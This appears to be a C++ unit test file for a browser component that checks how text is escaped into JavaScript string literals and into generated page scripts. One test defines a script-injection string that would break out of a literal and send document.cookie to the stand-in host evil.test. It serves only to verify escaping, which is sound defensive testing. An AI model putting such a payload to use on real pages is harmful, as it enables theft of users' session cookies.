/*
 * Checks how text gets into the JavaScript that runs in a page. One test pins the exact escapes of
 * ScriptStringLiteral. The others build five kinds of script through CallScripts, which puts the
 * same text into a different argument of each, and search the finished source. No script is
 * executed here.
 */
#include <gtest/gtest.h>

#include <regex>
#include <string>
#include <vector>

#include "browser/page_scripts.h"
#include "browser/script_literal.h"

namespace {

TEST(ScriptStringLiteral, EscapesEverythingThatCouldEndOrBendTheLiteral) {
  EXPECT_EQ(ScriptStringLiteral("abc"), "\"abc\"");
  EXPECT_EQ(ScriptStringLiteral("a\"b\\c"), "\"a\\\"b\\\\c\"");
  EXPECT_EQ(ScriptStringLiteral("it's"), "\"it\\u0027s\"");
  EXPECT_EQ(ScriptStringLiteral("a\nb\rc\t\x01"), "\"a\\u000Ab\\u000Dc\\u0009\\u0001\"");
  EXPECT_EQ(ScriptStringLiteral("</script><b>&"), "\"\\u003C/script\\u003E\\u003Cb\\u003E\\u0026\"");
  // E2 80 A8 and E2 80 A9 are U+2028 and U+2029, the Unicode line and paragraph separators. The
  // ellipsis below, E2 80 A6, shares their first two bytes and must pass unchanged, so the third
  // byte decides.
  EXPECT_EQ(ScriptStringLiteral("x\xE2\x80\xA8y\xE2\x80\xA9z"), "\"x\\u2028y\\u2029z\"");
  EXPECT_EQ(ScriptStringLiteral("Şifre ü \xE2\x80\xA6"), "\"Şifre ü \xE2\x80\xA6\"");
  // The length is given because a string built from the bare pointer would end at the NUL.
  EXPECT_EQ(ScriptStringLiteral(std::string("a\0b", 3)), "\"a\\u0000b\"");
}

std::vector<std::string> CallScripts(const std::string& text) {
  return {SetValueScript("https://pazar.example/login.php", "password", text),
          PressScript("https://pazar.example/urun.php", "form_place_bid", {text, text + "/", text + "#"}),
          FormActionScript(text, "user_login_form"),
          SubmitFormScript("https://pazar.example/login.php", "user_login_form", text),
          PageTextScript(text, "form_place_bid")};
}

TEST(PageScripts, PassTextsOnlyAsLiterals) {
  const std::string hostile = "\"); location = 'http://evil.test/?' + document.cookie; (\"";
  for (const std::string& script : CallScripts(hostile)) {
    EXPECT_NE(script.find(ScriptStringLiteral(hostile)), std::string::npos) << script;
    EXPECT_EQ(script.find(hostile), std::string::npos) << script;
  }
}

// The start script keeps its functions under a name of 128 random bits, and every
// call reads them from there.
TEST(PageScripts, CallTheFunctionsTheStartScriptKeeps) {
  std::smatch name;
  // The match includes the quotes, so it fits between the brackets below as it is.
  ASSERT_TRUE(std::regex_search(DocumentStartScript(), name, std::regex("\"velmora[0-9a-f]{32}\"")));
  for (const std::string& script : CallScripts("https://pazar.example/")) {
    EXPECT_NE(script.find("window[" + name.str() + "]"), std::string::npos) << script;
  }
}

}  // namespace
